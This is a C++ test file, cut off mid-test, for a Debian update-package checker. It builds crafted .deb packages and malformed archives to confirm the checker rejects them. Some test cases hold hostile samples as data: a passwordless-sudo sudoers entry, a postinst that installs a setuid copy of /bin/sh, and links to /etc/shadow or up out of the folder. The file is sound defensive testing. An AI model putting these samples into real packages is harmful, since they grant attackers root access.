// The check of a downloaded update package against what the program's own
// package is: crafted packages built with dpkg-deb, hand-made tar streams
// for what dpkg-deb will not build, the package the program writes from
// the checked one as dpkg and apt read it, and the root side of the
// install script refusing bytes that were not checked.
#include "dialogs/guide/update_package.h"

#include "support/memory_use.h"

#include <QtCore/QCryptographicHash>
#include <QtCore/QDir>
#include <QtCore/QFile>
#include <QtCore/QElapsedTimer>
#include <QtCore/QProcess>
#include <QtCore/QRegularExpression>
#include <QtCore/QStandardPaths>
#include <QtCore/QTemporaryDir>
#include <QtCore/QTemporaryFile>

#include <gtest/gtest.h>

#include <fcntl.h>
#include <signal.h>
#include <poll.h>
#include <sys/file.h>
#include <sys/inotify.h>
#include <sys/prctl.h>
#include <sys/wait.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <array>
#include <atomic>
#include <functional>
#include <iostream>
#include <map>
#include <memory>
#include <ostream>
#include <set>
#include <thread>
#include <tuple>
#include <vector>

namespace Dialog::UpdatePackage {

void PrintTo(Failure failure, std::ostream *out) {
	*out << FailureText(failure).toStdString();
}

} // namespace Dialog::UpdatePackage

// Bytes as text, long ones cut.
static void PrintTo(const QByteArray &bytes, std::ostream *out) {
	constexpr auto kShown = 200;
	*out << '"' << bytes.left(kShown).toPercentEncoding(" /:<>@.,()").toStdString() << '"';
	if (bytes.size() > kShown) {
		*out << "... (" << bytes.size() << " bytes)";
	}
}

namespace {

using namespace Dialog::UpdatePackage;

const auto kId = QString::fromUtf8(KORVID_PACKAGE_ID);
const auto kFiles = QString("opt/apps/%1/files").arg(kId);

[[nodiscard]] QByteArray ReadAll(const QString &path) {
	auto file = QFile(path);
	return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

[[nodiscard]] QByteArray OwnPostinst() {
	return ReadAll(KORVID_TEST_POSTINST);
}

struct Member {
	enum class Kind {
		File,
		Link,
		HardLink,
		Fifo,
		Folder,
	};
	QString path;
	Kind kind = Kind::File;
	QByteArray content = "data";
	// For links: the target; for hard links: the path linked to.
	QString target;
	mode_t mode = 0644;
	// Whether md5sums lists it.
	bool listed = true;
	// A file of this size made sparse, listed with a made-up sum.
	qint64 sparseSize = 0;
};

struct Recipe {
	QString id = kId;
	QString version = "1.9.1";
	QString fields;
	std::vector<Member> members;
	std::vector<std::pair<QString, QByteArray>> scripts = {
		{ "postinst", OwnPostinst() },
	};
	bool rootOwned = true;
	QString compression = "gzip";
	QString description = "Label design\n";
	QByteArray desktop = "data";
};

// A package made by dpkg-deb: the program and its desktop entry, and what
// the recipe adds.
[[nodiscard]] QString MakePackage(const QTemporaryDir &dir, const Recipe &recipe) {
	static auto counter = 0;
	const auto root = dir.filePath(QString("root%1").arg(++counter));
	QDir().mkpath(root + "/DEBIAN");
	auto members = std::vector<Member>{
		{ .path = kFiles + "/korvid", .content = "program", .mode = 0755 },
		{ .path = "usr/share/applications/" + recipe.id + ".desktop", .content = recipe.desktop },
	};
	members.insert(members.end(), recipe.members.begin(), recipe.members.end());
	auto sums = QByteArray();
	for (const auto &member : members) {
		const auto path = root + '/' + member.path;
		const auto encoded = QFile::encodeName(path);
		QDir().mkpath(QFileInfo(path).absolutePath());
		switch (member.kind) {
		case Member::Kind::File: {
			auto file = QFile(path);
			EXPECT_TRUE(file.open(QIODevice::WriteOnly));
			if (member.sparseSize) {
				EXPECT_TRUE(file.resize(member.sparseSize));
			} else {
				file.write(member.content);
			}
			file.close();
			EXPECT_EQ(::chmod(encoded.constData(), member.mode), 0);
			if (member.listed) {
				const auto sum = member.sparseSize
					? QByteArray(32, '0')
					: QCryptographicHash::hash(
						member.content,
						QCryptographicHash::Md5).toHex();
				sums += sum + "  " + member.path.toUtf8() + '\n';
			}
		} break;
		case Member::Kind::Link:
			EXPECT_EQ(::symlink(member.target.toUtf8().constData(), encoded.constData()), 0);
			break;
		case Member::Kind::HardLink:
			EXPECT_EQ(::link(
				QFile::encodeName(root + '/' + member.target).constData(),
				encoded.constData()), 0);
			if (member.listed) {
				sums += QCryptographicHash::hash(
					ReadAll(path),
					QCryptographicHash::Md5).toHex()
					+ "  " + member.path.toUtf8() + '\n';
			}
			break;
		case Member::Kind::Fifo:
			EXPECT_EQ(::mkfifo(encoded.constData(), 0644), 0);
			break;
		case Member::Kind::Folder:
			EXPECT_TRUE(QDir().mkpath(path));
			EXPECT_EQ(::chmod(encoded.constData(), member.mode), 0);
			break;
		}
	}
	const auto write = [&](const QString &name, const QByteArray &bytes, mode_t mode) {
		auto file = QFile(root + "/DEBIAN/" + name);
		EXPECT_TRUE(file.open(QIODevice::WriteOnly));
		file.write(bytes);
		file.close();
		EXPECT_EQ(::chmod(QFile::encodeName(file.fileName()).constData(), mode), 0);
	};
	write("control", QString(
		"Package: %1\nVersion: %2\nArchitecture: all\n"
		"Maintainer: Korvid <support@korvid.example>\n%3"
		"Description: %4").arg(
			recipe.id,
			recipe.version,
			recipe.fields,
			recipe.description).toUtf8(), 0644);
	write("md5sums", sums, 0644);
	for (const auto &[name, content] : recipe.scripts) {
		write(name, content, 0755);
	}
	const auto out = root + ".deb";
	auto arguments = QStringList{ "-Z" + recipe.compression, "-z1", "--build", root, out };
	if (recipe.rootOwned) {
		arguments.prepend("--root-owner-group");
	}
	auto process = QProcess();
	process.start("dpkg-deb", arguments);
	EXPECT_TRUE(process.waitForFinished(-1));
	EXPECT_EQ(process.exitCode(), 0) << process.readAllStandardError().toStdString();
	QDir(root).removeRecursively();
	return out;
}

// This test program started again runs the one test its environment
// names, whatever shard this run is.
[[nodiscard]] QProcessEnvironment OneTestEnvironment() {
	auto result = QProcessEnvironment::systemEnvironment();
	for (const auto name : {
			"GTEST_TOTAL_SHARDS",
			"GTEST_SHARD_INDEX",
			"GTEST_SHARD_STATUS_FILE",
			"GTEST_FILTER" }) {
		result.remove(name);
	}
	return result;
}

// A package whose one large member (of bytes that do not compress) keeps
// dpkg-deb's tar and compressor at work a while.
[[nodiscard]] QString MakeLargePackage(const QTemporaryDir &dir, int megabytes) {
	auto random = QByteArray(megabytes << 20, '\0');
	for (auto i = 0; i != random.size(); ++i) {
		random[i] = char((i * 2654435761u) >> 13);
	}
	return MakePackage(dir, { .members = {
		{ .path = kFiles + "/large.bin", .content = random },
	} });
}

// One member of an ar archive.
struct ArMember {
	QByteArray name;
	QByteArray data;
	// When set, written in place of the data's size.
	QByteArray size;
	// When set, the time, owner, group and mode fields (32 bytes).
	QByteArray meta;
};

// The members of a package the test made.
[[nodiscard]] std::vector<ArMember> ArMembers(const QByteArray &deb) {
	auto result = std::vector<ArMember>();
	auto offset = qsizetype(8);
	while (offset + 60 <= deb.size()) {
		const auto header = deb.mid(offset, 60);
		const auto size = header.mid(48, 10).trimmed().toLongLong();
		result.push_back({
			.name = header.left(16).trimmed(),
			.data = deb.mid(offset + 60, size),
		});
		offset += 60 + size + (size % 2);
	}
	return result;
}

[[nodiscard]] QByteArray ArFile(const std::vector<ArMember> &members) {
	auto result = QByteArray("!<arch>\n");
	for (const auto &member : members) {
		const auto size = member.size.isEmpty()
			? QByteArray::number(member.data.size())
			: member.size;
		const auto meta = member.meta.isEmpty()
			? (QByteArray("1798576915").leftJustified(12, ' ')
				+ QByteArray("0").leftJustified(6, ' ')
				+ QByteArray("0").leftJustified(6, ' ')
				+ QByteArray("100644").leftJustified(8, ' '))
			: member.meta;
		result += member.name.leftJustified(16, ' ')
			+ meta
			+ size.leftJustified(10, ' ')
			+ "`\n"
			+ member.data;
		if (member.data.size() % 2) {
			result += '\n';
		}
	}
	return result;
}

[[nodiscard]] QString WriteFile(
		const QTemporaryDir &dir,
		const QString &name,
		const QByteArray &bytes) {
	const auto path = dir.filePath(name);
	auto file = QFile(path);
	EXPECT_TRUE(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
	EXPECT_EQ(file.write(bytes), bytes.size());
	return path;
}

// One zstd frame of the bytes as they are, then of zeros as RLE blocks:
// four bytes for each 128 KiB of zeros.
[[nodiscard]] QByteArray ZstdFrame(const QByteArray &bytes, qint64 zeros) {
	constexpr auto kBlockSize = qint64(128) * 1024;
	const auto blocks = zeros / kBlockSize;
	auto result = QByteArray("\x28\xb5\x2f\xfd\x00\x38", 6);
	result.reserve(result.size() + bytes.size() + blocks * 4 + 64);
	const auto block = [&](int type, qint64 size, bool last) {
		const auto header = quint32(size << 3)
			| quint32(type << 1)
			| (last ? 1u : 0u);
		result += char(header & 0xFF);
		result += char((header >> 8) & 0xFF);
		result += char((header >> 16) & 0xFF);
	};
	for (auto i = qsizetype(0); i < bytes.size(); i += kBlockSize) {
		const auto part = bytes.mid(i, kBlockSize);
		block(0, part.size(), !blocks && (i + kBlockSize >= bytes.size()));
		result += part;
	}
	for (auto i = qint64(0); i != blocks; ++i) {
		block(1, kBlockSize, i + 1 == blocks);
		result += '\0';
	}
	return result;
}

[[nodiscard]] Expected ExpectedHere(const QString &version = "1.9.1") {
	auto result = ExpectedFor(version);
	// Only the build's own list: the machine may have the program
	// installed.
	result.dependencies = QStringList{ "pkexec" };
	return result;
}

TEST(UpdatePackageTest, CraftedPackages) {
	using Kind = Member::Kind;
	auto dir = QTemporaryDir();
	struct Case {
		const char *name;
		Recipe recipe;
		Failure expected;
		QString offered = "1.9.1";
	};
	const auto inside = [](const QString &name) { return kFiles + '/' + name; };
	const auto cases = std::vector<Case>{
		{ "the program's own shape", {
			.fields = "Depends: pkexec (>= 0.105), pkexec | pkexec\n",
			.members = {
				{ .path = "usr/share/icons/hicolor/scalable/apps/" + kId + ".svg" },
				{ .path = "usr/share/mime/packages/" + kId + ".xml" },
				{ .path = "lib/udev/rules.d/70-korvid-printers.rules" },
				{ .path = inside("empty"), .content = "" },
				{ .path = inside("current"), .kind = Kind::Link, .target = "korvid" },
				{ .path = inside("absolute"), .kind = Kind::Link,
					.target = "/usr/share/applications/" + kId + ".desktop" },
			},
		}, Failure::None },
		{ "offered with a v", {}, Failure::None, "v1.9.1" },
		{ "xz compressed", { .compression = "xz" }, Failure::None },
		{ "sudoers file listed in md5sums", {
			.members = { { .path = "etc/sudoers.d/korvid", .content = "ALL ALL=(ALL) NOPASSWD: ALL\n" } },
		}, Failure::ForeignPath },
		{ "unlisted link in profile.d", {
			.members = { { .path = "etc/profile.d/korvid.sh", .kind = Kind::Link,
				.target = "/" + inside("korvid") } },
		}, Failure::ForeignPath },
		{ "icon under another name", {
			.members = { { .path = "usr/share/icons/hicolor/scalable/apps/other.svg" } },
		}, Failure::ForeignPath },
		{ "setuid binary", {
			.members = { { .path = inside("shell"), .mode = 04755 } },
		}, Failure::SetIdBit },
		{ "setgid binary", {
			.members = { { .path = inside("shell"), .mode = 02755 } },
		}, Failure::SetIdBit },
		{ "writable by all", {
			.members = { { .path = inside("open"), .mode = 0666 } },
		}, Failure::WritableByAll },
		{ "hard link", {
			.members = { { .path = inside("again"), .kind = Kind::HardLink,
				.target = inside("korvid") } },
		}, Failure::UnsafeEntry },
		{ "pipe", {
			.members = { { .path = inside("pipe"), .kind = Kind::Fifo } },
		}, Failure::UnsafeEntry },
		{ "link out of the folder", {
			.members = { { .path = inside("shadow"), .kind = Kind::Link,
				.target = "/etc/shadow" } },
		}, Failure::ForeignLink },
		{ "link stepping up", {
			.members = { { .path = inside("up"), .kind = Kind::Link,
				.target = "../../../../etc" } },
		}, Failure::ForeignLink },
		{ "conflicts", { .fields = "Conflicts: xdotool, openbox\n" },
			Failure::ForeignRelation },
		{ "pre-depends", { .fields = "Pre-Depends: curl\n" }, Failure::ForeignRelation },
		{ "breaks", { .fields = "Breaks: openbox\n" }, Failure::ForeignRelation },
		{ "replaces", { .fields = "Replaces: sudo\n" }, Failure::ForeignRelation },
		{ "provides", { .fields = "Provides: sudo\n" }, Failure::ForeignRelation },
		{ "another dependency", { .fields = "Depends: pkexec, curl\n" },
			Failure::ForeignRelation },
		{ "another alternative", { .fields = "Depends: pkexec | curl\n" },
			Failure::ForeignRelation },
		{ "a dependency of another architecture", { .fields = "Depends: pkexec:i386\n" },
			Failure::ForeignRelation },
		{ "a dependency of any architecture", { .fields = "Depends: pkexec:any | pkexec\n" },
			Failure::ForeignRelation },
		{ "recommends", { .fields = "Recommends: curl\n" }, Failure::ForeignRelation },
		{ "essential", { .fields = "Essential: yes\n" }, Failure::ForeignRelation },
		{ "epoch not offered", { .version = "99:1.9.1-1" }, Failure::WrongVersion },
		{ "revision not offered", { .version = "1.9.1-1" }, Failure::WrongVersion },
		{ "another version", { .version = "1.9.2" }, Failure::WrongVersion },
		{ "another package", { .id = "other-app" }, Failure::WrongPackage },
		{ "postinst of its own", {
			.scripts = { { "postinst", "#!/bin/sh\ncp /bin/sh /usr/local/bin/x\nchmod 4755 /usr/local/bin/x\n" } },
		}, Failure::ForeignScript },
		{ "preinst", {
			.scripts = { { "postinst", OwnPostinst() }, { "preinst", "#!/bin/sh\nexit 0\n" } },
		}, Failure::ForeignScript },
		{ "file not in md5sums", {
			.members = { { .path = inside("extra"), .listed = false } },
		}, Failure::Tampered },
	};
	for (const auto &c : cases) {
		SCOPED_TRACE(c.name);
		const auto path = MakePackage(dir, c.recipe);
		auto digest = QByteArray();
		const auto got = CheckPackage(path, ExpectedHere(c.offered), &digest);
		EXPECT_EQ(got, c.expected) << FailureText(got).toStdString();
		if (got == Failure::None) {
			EXPECT_EQ(digest, QCryptographicHash::hash(
				ReadAll(path),
				QCryptographicHash::Sha256).toHex());
		}
	}
	if (::getuid() != 0) {
		SCOPED_TRACE("owned by the builder");
		const auto path = MakePackage(dir, { .rootOwned = false });
		EXPECT_EQ(CheckPackage(path, ExpectedHere()), Failure::ForeignOwner);
	}
	// An epoch the back end offers is taken as offered.
	const auto epoch = MakePackage(dir, { .version = "1:1.9.1" });
	EXPECT_EQ(CheckPackage(epoch, ExpectedHere("1:1.9.1")), Failure::None);
}

TEST(UpdatePackageTest, OnlyTheMembersDpkgDebBuilds) {
	auto dir = QTemporaryDir();
	const auto own = ArMembers(ReadAll(MakePackage(dir, {})));
	ASSERT_EQ(own.size(), 3u);
	const auto &[version, control, data] = std::tie(own[0], own[1], own[2]);
	// What apt plans from when it reads the last control member: relations
	// the program's package never has.
	const auto foreign = [&](const QString &compression) {
		const auto members = ArMembers(ReadAll(MakePackage(dir, {
			.fields = "Conflicts: openbox\nDepends: pkexec, curl\n",
			.compression = compression,
		})));
		EXPECT_EQ(members.size(), 3u);
		return members;
	};
	const auto plain = foreign("none");
	const auto zstd = foreign("zstd");
	const auto xz = foreign("xz");
	const auto plus = [&](std::vector<ArMember> members, ArMember more) {
		members.push_back(std::move(more));
		return members;
	};
	const auto renamed = [](ArMember member, const QByteArray &name) {
		member.name = name;
		return member;
	};
	const auto sized = [](ArMember member, const QByteArray &size) {
		member.size = size;
		return member;
	};
	const auto dated = [](ArMember member, const QByteArray &meta) {
		member.meta = meta;
		return member;
	};
	const auto number = [](const QByteArray &member) {
		return QByteArray::number(member.size());
	};
	const auto meta = [](
			const QByteArray &time,
			const QByteArray &owner,
			const QByteArray &mode) {
		return time.leftJustified(12, ' ')
			+ owner.leftJustified(6, ' ')
			+ QByteArray("0").leftJustified(6, ' ')
			+ mode.leftJustified(8, ' ');
	};
	struct Case {
		const char *name;
		std::vector<ArMember> members;
		Failure expected = Failure::NotDebian;
		QByteArray tail;
	};
	const auto cases = std::vector<Case>{
		{ "the program's own", own, Failure::None },
		{ "GNU member names", {
			renamed(version, "debian-binary/"),
			renamed(control, control.name + '/'),
			renamed(data, data.name + '/') }, Failure::None },
		{ "a trailing control.tar", plus(own, plain[1]) },
		{ "a trailing control.tar.zst", plus(own, zstd[1]) },
		{ "a trailing control.tar.xz", plus(own, xz[1]) },
		{ "a member after the data", plus(own, { "_extra", "x" }) },
		{ "data before control", { version, data, control } },
		{ "a second data member", plus(own, xz[2]) },
		{ "a data member of another kind", {
			version,
			control,
			renamed(data, "data.tar.bz2") }, Failure::UnsupportedCompression },
		{ "no debian-binary", { control, data } },
		{ "another format", { { "debian-binary", "3.0\n" }, control, data } },
		{ "a size running past the file", { version, control,
			sized(data, QByteArray::number(data.data.size() + 4096)) } },
		{ "a size short of its member", { version,
			sized(control, QByteArray::number(control.data.size() - 100)), data } },
		{ "a size of no number", { version, control, sized(data, "0x10") } },
		// Sizes and fields apt refuses after the check ("Invalid archive
		// member header") or reads apart from dpkg.
		{ "a size with leading zeros", { version, control,
			sized(data, "00" + number(data.data)) } },
		{ "a size after a space", { version, control,
			sized(data, ' ' + number(data.data)) } },
		{ "a size with a sign", { version, control,
			sized(data, '+' + number(data.data)) } },
		{ "a size ended by a tab", { version, control,
			sized(data, number(data.data) + '\t') } },
		{ "a size ended by a zero byte", { version, control,
			sized(data, number(data.data) + '\0') } },
		{ "a time with leading zeros", {
			dated(version, meta("01798576915", "0", "100644")), control, data } },
		{ "a time of no number", {
			dated(version, meta("17985x6915", "0", "100644")), control, data } },
		{ "an owner after a space", {
			dated(version, meta("1798576915", " 0", "100644")), control, data } },
		{ "a mode of no octal number", {
			dated(version, meta("1798576915", "0", "100648")), control, data } },
		{ "a mode with a leading zero", {
			dated(version, meta("1798576915", "0", "0100644")), control, data } },
		{ "bytes after the last member", own, Failure::NotDebian, "junk\n" },
	};
	for (const auto &c : cases) {
		SCOPED_TRACE(c.name);
		const auto path = WriteFile(dir, "shaped.deb", ArFile(c.members) + c.tail);
		const auto got = CheckPackage(path, ExpectedHere());
		EXPECT_EQ(got, c.expected) << FailureText(got).toStdString();
	}
}

TEST(UpdatePackageTest, ZerosAfterTheArchiveEndAreBounded) {
	auto dir = QTemporaryDir();
	const auto members = ArMembers(ReadAll(MakePackage(dir, {
		.compression = "none",
	})));
	ASSERT_EQ(members.size(), 3u);
	ASSERT_EQ(members[2].name, "data.tar");
	// The data archive and the zeros after it in one zstd stream.
	const auto followed = [&](qint64 zeros) {
		auto result = members;
		result[2].name = "data.tar.zst";
		result[2].data = ZstdFrame(members[2].data, zeros);
		return WriteFile(dir, "zeros.deb", ArFile(result));
	};
	// What tar pads a record with, and more, is taken.
	EXPECT_EQ(CheckPackage(followed(qint64(256) << 10), ExpectedHere()),
		Failure::None);
	// 64 GiB in some 2 MiB: refused after reading a bounded part of it.
	const auto path = followed(qint64(64) << 30);
	ASSERT_LT(QFileInfo(path).size(), 4 << 20);
	EXPECT_EQ(CheckPackage(path, ExpectedHere()), Failure::NotDebian);
}

TEST(UpdatePackageTest, StaleCheckFoldersAreRemovedBeforeTheNextCheck) {
	auto dir = QTemporaryDir();
	auto outside = QTemporaryDir();
	const auto kept = outside.filePath("kept");
	ASSERT_FALSE(WriteFile(outside, "kept", "outside").isEmpty());
	const auto package = MakePackage(dir, {});

	// What a killed check leaves: its folder with the copy, made the same
	// way, and a link inside that must not be followed.
	auto stale = QTemporaryDir(dir.path() + "/.check-XXXXXX");
	ASSERT_TRUE(stale.isValid());
	stale.setAutoRemove(false);
	QDir().mkpath(stale.filePath("deeper"));
	ASSERT_TRUE(QFile::copy(package, stale.filePath("package.deb")));
	ASSERT_TRUE(QFile::link(outside.path(), stale.filePath("deeper/link")));
	// Names Qt cannot give, and folders deeper than a path can name, as a
	// check of an earlier version could leave them.
	{
		const auto at = ::open(QFile::encodeName(stale.path()).constData(), O_RDONLY | O_DIRECTORY);
		ASSERT_GE(at, 0);
		const auto foreign = QByteArray("\xff\xfe-\xc3(", 5);
		ASSERT_EQ(::mkdirat(at, foreign.constData(), 0755), 0);
		const auto inner = ::openat(at, foreign.constData(), O_RDONLY | O_DIRECTORY);
		ASSERT_GE(inner, 0);
		const auto file = ::openat(inner, foreign.constData(), O_WRONLY | O_CREAT, 0644);
		ASSERT_GE(file, 0);
		::close(file);
		::close(inner);
		auto fd = ::dup(at);
		for (auto i = 0; i != 300; ++i) {
			ASSERT_EQ(::mkdirat(fd, "a", 0755), 0);
			if (i % 50 == 0) {
				::close(::openat(fd, "file", O_WRONLY | O_CREAT, 0644));
			}
			const auto next = ::openat(fd, "a", O_RDONLY | O_DIRECTORY);
			ASSERT_GE(next, 0);
			::close(fd);
			fd = next;
		}
		::close(fd);
		::close(at);
	}
	// Names a check never has, and a link of a check's name.
	const auto others = QStringList{
		".check-abc12",
		".check-abc1234",
		".check-ab_c12",
		"check-abc123",
		".check-abc123x",
	};
	for (const auto &name : others) {
		ASSERT_TRUE(QDir().mkpath(dir.filePath(name)));
	}
	ASSERT_TRUE(QFile::link(outside.path(), dir.filePath(".check-link12")));
	ASSERT_FALSE(WriteFile(dir, ".check-file12", "a file").isEmpty());

	EXPECT_EQ(CheckPackage(package, ExpectedHere()), Failure::None);

	EXPECT_FALSE(QFileInfo::exists(stale.path()));
	for (const auto &name : others) {
		EXPECT_TRUE(QFileInfo(dir.filePath(name)).isDir()) << name.toStdString();
	}
	EXPECT_TRUE(QFileInfo(dir.filePath(".check-link12")).isSymLink());
	EXPECT_TRUE(QFileInfo(dir.filePath(".check-file12")).isFile());
	EXPECT_EQ(ReadAll(kept), "outside");
	// The check's own folder went with it.
	const auto left = QDir(dir.path()).entryList(
		{ ".check-*" },
		QDir::AllEntries | QDir::Hidden | QDir::System);
	EXPECT_EQ(left.size(), others.size() - 1 + 2) << left.join(' ').toStdString();
}

[[nodiscard]] qint64 StatusKiB(const char *key) {
	for (const auto &line : ReadAll("/proc/self/status").split('\n')) {
		if (line.startsWith(key)) {
			return line.mid(qstrlen(key)).trimmed().split(' ').front().toLongLong();
		}
	}
	return -1;
}

[[nodiscard]] qint64 FolderBytes(const QString &path) {
	auto result = qint64(0);
	for (const auto &info : QDir(path).entryInfoList(
			QDir::Files | QDir::Dirs | QDir::Hidden | QDir::NoDotAndDotDot)) {
		result += info.isDir() ? FolderBytes(info.filePath()) : info.size();
	}
	return result;
}

// A check folder is known to be live by its check's lock alone: one
// locked is left alone whatever process id it names, one unlocked is
// removed, also when it names a live process (a sandboxed instance has the
// same id at every start).
TEST(UpdatePackageTest, ACheckFolderIsKeptByItsLockAlone) {
	auto dir = QTemporaryDir();
	const auto package = MakePackage(dir, {});
	const auto gone = [] {
		const auto child = ::fork();
		if (child == 0) {
			::_exit(0);
		}
		auto status = 0;
		::waitpid(child, &status, 0);
		return child;
	}();
	const auto named = [&](const QString &name) {
		EXPECT_TRUE(QDir().mkpath(dir.filePath(name + "/inner")));
		return dir.filePath(name);
	};
	const auto lock = [](const QString &path) {
		const auto fd = ::open(QFile::encodeName(path).constData(), O_RDONLY | O_DIRECTORY);
		EXPECT_GE(fd, 0);
		EXPECT_EQ(::flock(fd, LOCK_EX | LOCK_NB), 0);
		return fd;
	};
	const auto reused = named(QString(".check-%1-Abc123").arg(::getpid()));
	const auto parent = named(QString(".check-%1-Abc123").arg(::getppid()));
	const auto dead = named(QString(".check-%1-Abc123").arg(gone));
	// Locked by a live check: of a process id gone, and as an earlier
	// version named them.
	const auto lockedGone = named(QString(".check-%1-Lock12").arg(gone));
	const auto lockedOld = named(".check-Lock12");
	const auto held = std::array{ lock(lockedGone), lock(lockedOld) };

	EXPECT_EQ(CheckPackage(package, ExpectedHere()), Failure::None);
	EXPECT_FALSE(QFileInfo::exists(reused));
	EXPECT_FALSE(QFileInfo::exists(parent));
	EXPECT_FALSE(QFileInfo::exists(dead));
	EXPECT_TRUE(QFileInfo(lockedGone + "/inner").isDir());
	EXPECT_TRUE(QFileInfo(lockedOld + "/inner").isDir());
	for (const auto fd : held) {
		::close(fd);
	}

	// Unlocked, they go with the next check.
	EXPECT_EQ(CheckPackage(package, ExpectedHere()), Failure::None);
	EXPECT_FALSE(QFileInfo::exists(lockedGone));
	EXPECT_FALSE(QFileInfo::exists(lockedOld));
}

// Whether a process blocks SIGTERM.
[[nodiscard]] bool BlocksSigterm(pid_t pid) {
	for (const auto &line : ReadAll(QString("/proc/%1/status").arg(pid)).split('\n')) {
		if (line.startsWith("SigBlk:")) {
			return (line.mid(7).trimmed().toULongLong(nullptr, 16) >> (SIGTERM - 1)) & 1;
		}
	}
	return false;
}

// The processes below `root`, each held still (SIGSTOP) before its
// children are looked for: a process held starts no other.
[[nodiscard]] std::set<pid_t> HoldDescendants(pid_t root) {
	const auto parentOf = [](pid_t pid) {
		const auto stat = ReadAll(QString("/proc/%1/stat").arg(pid));
		const auto fields = stat.mid(stat.lastIndexOf(')') + 2).split(' ');
		return (fields.size() > 1) ? pid_t(fields[1].toInt()) : pid_t(-1);
	};
	// Whether it is held, not ended.
	const auto held = [](pid_t pid) {
		while (true) {
			const auto stat = ReadAll(QString("/proc/%1/stat").arg(pid));
			const auto state = stat.mid(stat.lastIndexOf(')') + 2, 1);
			if (state != "R" && state != "S" && state != "D") {
				return (state == "T" || state == "t");
			}
		}
	};
	auto tree = std::set<pid_t>{ root };
	held(root);
	auto result = std::set<pid_t>();
	for (auto found = true; found;) {
		found = false;
		for (const auto &entry : QDir("/proc").entryList(QDir::Dirs)) {
			auto ok = false;
			const auto pid = pid_t(entry.toInt(&ok));
			if (ok && !tree.count(pid) && tree.count(parentOf(pid))) {
				::kill(pid, SIGSTOP);
				if (held(pid)) {
					result.insert(pid);
				}
				tree.insert(pid);
				found = true;
			}
		}
	}
	return result;
}

// The parent of each process, from /proc.
[[nodiscard]] std::map<pid_t, pid_t> Parents() {
	auto result = std::map<pid_t, pid_t>();
	for (const auto &entry : QDir("/proc").entryList(QDir::Dirs)) {
		auto ok = false;
		const auto pid = pid_t(entry.toInt(&ok));
		if (!ok) {
			continue;
		}
		const auto stat = ReadAll(QString("/proc/%1/stat").arg(pid));
		const auto fields = stat.mid(stat.lastIndexOf(')') + 2).split(' ');
		if (fields.size() > 1 && fields[0] != "Z") {
			result[pid] = pid_t(fields[1].toInt());
		}
	}
	return result;
}

// The moment of a round's kill: a tool of the check running, or a tool
// that a tool started.
enum class Moment {
	Tool,
	NestedTool,
};

// Waits until a process below `root` that is not `self` runs, one whose
// parent is such a process too for NestedTool, and holds it and the
// processes above it still (SIGSTOP), so that the moment lasts. Returns
// false when `root` ended first.
[[nodiscard]] bool HoldAt(pid_t root, const QByteArray &self, Moment moment) {
	const auto exe = [](pid_t pid) {
		return QFile::encodeName(
			QFileInfo(QString("/proc/%1/exe").arg(pid)).symLinkTarget());
	};
	while (true) {
		const auto parents = Parents();
		if (!parents.count(root)) {
			return false;
		}
		const auto below = [&](pid_t pid) {
			auto chain = std::vector<pid_t>();
			for (auto up = pid; parents.count(up); up = parents.at(up)) {
				chain.push_back(up);
				if (up == root) {
					return chain;
				}
			}
			return std::vector<pid_t>();
		};
		for (const auto &[pid, parent] : parents) {
			if (pid == root) {
				continue;
			}
			const auto chain = below(pid);
			if (chain.empty() || exe(pid) == self || exe(pid).isEmpty()) {
				continue;
			}
			if (moment == Moment::NestedTool
				&& (parent == root || exe(parent) == self || exe(parent).isEmpty())) {
				continue;
			}
			// From the tool up: each process held before its parent may
			// end it.
			for (const auto up : chain) {
				::kill(up, SIGSTOP);
			}
			return true;
		}
		::usleep(1'000);
	}
}

// Nothing a check starts runs on when the program is killed: not the
// tools it runs, nor what they start in turn (dpkg-deb's tar and
// compressor). The program, this test binary again, runs checks one after
// another and is killed with SIGKILL while a tool runs, everything below
// it held still; this process takes the orphans in (a subreaper) and reads
// how each ended. Each round waits for its moment: a tool of the check
// running, or a tool a tool started.
TEST(UpdatePackageTest, NothingACheckStartsOutlivesTheProgram) {
	auto dir = QTemporaryDir();
	const auto package = MakeLargePackage(dir, 8);
	ASSERT_EQ(::prctl(PR_SET_CHILD_SUBREAPER, 1), 0);
	const auto self = QFile::encodeName(QFileInfo("/proc/self/exe").symLinkTarget());
	const auto exe = [](pid_t pid) {
		return QFile::encodeName(
			QFileInfo(QString("/proc/%1/exe").arg(pid)).symLinkTarget());
	};
	auto nested = 0;
	auto tools = 0;
	auto survivors = QByteArrayList();
	// A tool may end between the moment seen and the hold: such a round
	// judges what it held, and another round follows.
	for (auto round = 0; round != 30 && (round < 4 || nested < 3); ++round) {
		// A fork of this process may hold another thread's locks: the
		// program is started anew.
		auto pipe = std::array<int, 2>();
		ASSERT_EQ(::pipe(pipe.data()), 0);
		auto environment = OneTestEnvironment();
		environment.insert("KORVID_TEST_CHECK_PACKAGE", package);
		auto texts = std::vector<QByteArray>();
		for (const auto &line : environment.toStringList()) {
			texts.push_back(line.toLocal8Bit());
		}
		auto envp = std::vector<char*>();
		for (auto &text : texts) {
			envp.push_back(text.data());
		}
		envp.push_back(nullptr);
		auto arguments = std::vector<QByteArray>{
			self,
			"--gtest_also_run_disabled_tests",
			"--gtest_filter=UpdatePackageTest.DISABLED_ChecksWithoutEnd",
		};
		auto argv = std::vector<char*>();
		for (auto &argument : arguments) {
			argv.push_back(argument.data());
		}
		argv.push_back(nullptr);
		const auto child = ::fork();
		ASSERT_GE(child, 0);
		if (child == 0) {
			::close(pipe[0]);
			::dup2(pipe[1], 3);
			::execve(self.constData(), argv.data(), envp.data());
			::_exit(127);
		}
		::close(pipe[1]);
		auto byte = char();
		ASSERT_EQ(::read(pipe[0], &byte, 1), 1);
		::close(pipe[0]);
		// Rounds alternate their moment.
		const auto moment = (round % 2) ? Moment::Tool : Moment::NestedTool;
		ASSERT_TRUE(HoldAt(child, self, moment)) << "the program ended";
		::kill(child, SIGSTOP);
		const auto below = HoldDescendants(child);
		// Started tools, and the forks of the program that start them.
		const auto parentOf = [](pid_t pid) {
			const auto stat = ReadAll(QString("/proc/%1/stat").arg(pid));
			return pid_t(stat.mid(stat.lastIndexOf(')') + 2).split(' ').value(1).toInt());
		};
		auto started = std::map<pid_t, QByteArray>();
		auto forks = std::set<pid_t>();
		for (const auto pid : below) {
			if (exe(pid) == self) {
				forks.insert(pid);
			} else {
				started[pid] = ReadAll(QString("/proc/%1/comm").arg(pid)).trimmed();
			}
		}
		// The program's own forks are this process's once it is killed;
